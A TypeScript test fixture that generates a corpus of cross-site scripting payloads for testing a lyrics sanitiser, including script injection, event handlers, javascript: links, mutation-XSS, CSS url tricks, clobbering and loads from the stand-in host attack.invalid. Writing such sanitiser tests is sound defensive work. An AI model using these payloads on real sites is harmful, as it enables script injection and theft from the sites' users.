// Hostile page markup for the lyrics sanitiser, by class. Every payload calls alert() or fetches an
// address, so a page that records both shows whether anything ran or loaded. Each base vector is
// also tried inside the page's own blocks, inside inline formatting, behind an unknown element and in
// upper case, as a page reaches the sanitiser from an editor, a peer or the store.
export interface AttackVector {
  kind: string;
  input: string;
}

const X = 'https://attack.invalid/x';

const BASES: Record<string, string[]> = {
  script: [
    '<script>alert(1)</script>',
    '<script src="https://attack.invalid/x.js"></script>',
    '<scr<script>ipt>alert(1)</script>',
    '<script>alert(1)//',
    '<SCRIPT>alert(1)</SCRIPT>',
  ],
  handlers: [
    '<img src=x onerror=alert(1)>',
    '<div onclick="alert(1)" onmouseover="alert(1)">x</div>',
    '<b onfocus=alert(1) autofocus tabindex=0>x</b>',
    '<body onload=alert(1)>',
    '<details open ontoggle=alert(1)>',
    '<video><source onerror="alert(1)"></video>',
    '<span onanimationstart=alert(1) style="animation: x 1s">x</span>',
  ],
  links: [
    '<a href="javascript:alert(1)">x</a>',
    '<a href="JaVaScRiPt:alert(1)">x</a>',
    '<a href="jav&#x09;ascript:alert(1)">x</a>',
    '<a href="data:text/html,<script>alert(1)</script>">x</a>',
    `<a href="${X}" ping="${X}">x</a>`,
    '<area href="javascript:alert(1)">',
  ],
  'svg and math': [
    '<svg onload=alert(1)>',
    '<svg><script>alert(1)</script></svg>',
    '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
    '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '<math href="javascript:alert(1)">x</math>',
    '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  ],
  'mutation forms': [
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    '<template><img src=x onerror=alert(1)></template>',
    '<textarea><img src=x onerror=alert(1)></textarea>',
    '<xmp></xmp><img src=x onerror=alert(1)>',
    '<style><img src=x onerror=alert(1)></style>',
    '<title><img src=x onerror=alert(1)></title>',
    '<select><template><img src=x onerror=alert(1)></template></select>',
    '<table><style><img src=x onerror=alert(1)></style></table>',
  ],
  'comment and CDATA breaks': [
    '<!--><img src=x onerror=alert(1)>-->',
    '<!-- --!><img src=x onerror=alert(1)>-->',
    '<![CDATA[<img src=x onerror=alert(1)>]]>',
    '<!--[if gte IE 4]><script>alert(1)</script><![endif]-->',
    '<?xml-stylesheet href="https://attack.invalid/x"?><img src=x onerror=alert(1)>',
  ],
  'encoded attributes': [
    '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1)">',
    '<img src=x onerror="&#x61;lert(1)">',
    '<a href="&#106;avascript:alert(1)">x</a>',
    '<div style="color: &#114;ed; background-color: &#117;rl(x)">x</div>',
    '<img src=x o&#110;error=alert(1)>',
  ],
  'css url and expressions': [
    `<div style="background-color: url(${X})">x</div>`,
    `<div style="background: url(${X})">x</div>`,
    `<span style="color: red; background-image: url('${X}')">x</span>`,
    '<div style="color: expression(alert(1))">x</div>',
    '<div style="behavior: url(x.htc)">x</div>',
    '<div style="-moz-binding: url(x.xml#x)">x</div>',
    `<span style="font-family: @import '${X}'">x</span>`,
    '<div style="color: \\75rl(x)">x</div>',
    `<div style="color: u\\rl(${X})">x</div>`,
    '<div style="margin-top: expre/**/ssion(alert(1))">x</div>',
    `<div style="font-family: a; background: url(${X})">x</div>`,
    `<font face="x); background: url(${X}">x</font>`,
  ],
  'base, meta and form': [
    '<base href="https://attack.invalid/">',
    '<meta http-equiv="refresh" content="0;url=https://attack.invalid/">',
    '<link rel="stylesheet" href="https://attack.invalid/x.css">',
    '<form action="https://attack.invalid/"><input type=submit autofocus onfocus=alert(1)></form>',
    '<button formaction="javascript:alert(1)">b</button>',
    '<input type=image src=x onerror=alert(1)>',
  ],
  'frames and objects': [
    '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
    `<iframe src="${X}"></iframe>`,
    '<iframe src="javascript:alert(1)"></iframe>',
    `<object data="${X}"></object>`,
    `<embed src="${X}">`,
    `<frameset><frame src="${X}"></frameset>`,
    `<applet code="x"></applet><portal src="${X}"></portal>`,
  ],
  clobbering: [
    '<img name="getElementById"><form id="document"></form>',
    '<div id="__hit">x</div><a id="alert" name="alert">x</a>',
    '<form name="innerHTML"><input name="attributes"></form>',
    '<span id="project-lyrics-editor">x</span>',
  ],
  'pictures and media': [
    `<img src="${X}">`,
    `<img srcset="${X} 1x">`,
    `<picture><source srcset="${X}"></picture>`,
    `<video poster="${X}"></video><audio src="${X}"></audio>`,
    `<div background="${X}">x</div><table background="${X}"><tr><td>x</td></tr></table>`,
  ],
};

const WRAPPERS: [string, (base: string) => string][] = [
  ['bare', (base) => base],
  ['in a line', (base) => `<div>a ${base} b</div>`],
  ['in formatting', (base) => `<div><b><span style="color: red">${base}</span></b></div>`],
  ['in a section tag', (base) => `<div class="song-section-tag x">${base}</div>`],
  ['behind an unknown element', (base) => `<custom-el><marquee>${base}</marquee></custom-el>`],
  [
    'upper case',
    (base) =>
      base.replace(/<(\/?)([a-z]+)/g, (_m, slash: string, tag: string) => `<${slash}${tag.toUpperCase()}`),
  ],
];

function build(): AttackVector[] {
  const vectors: AttackVector[] = [];
  for (const [kind, bases] of Object.entries(BASES)) {
    for (const base of bases) {
      for (const [place, wrap] of WRAPPERS) vectors.push({ kind: `${kind}, ${place}`, input: wrap(base) });
    }
  }
  vectors.push({
    kind: 'deep nesting',
    input: `${'<div><b>'.repeat(10_000)}deep${'</b></div>'.repeat(10_000)}`,
  });
  vectors.push({ kind: 'deep nesting', input: `${'<span>'.repeat(20_000)}<img src=x onerror=alert(1)>` });
  vectors.push({
    kind: 'many attributes',
    input: `<b ${Array.from({ length: 10_000 }, (_, i) => `data-a${i}="${i}"`).join(' ')} onclick="alert(1)">many</b>`,
  });
  return vectors;
}

export const LYRICS_ATTACK_CORPUS: readonly AttackVector[] = build();
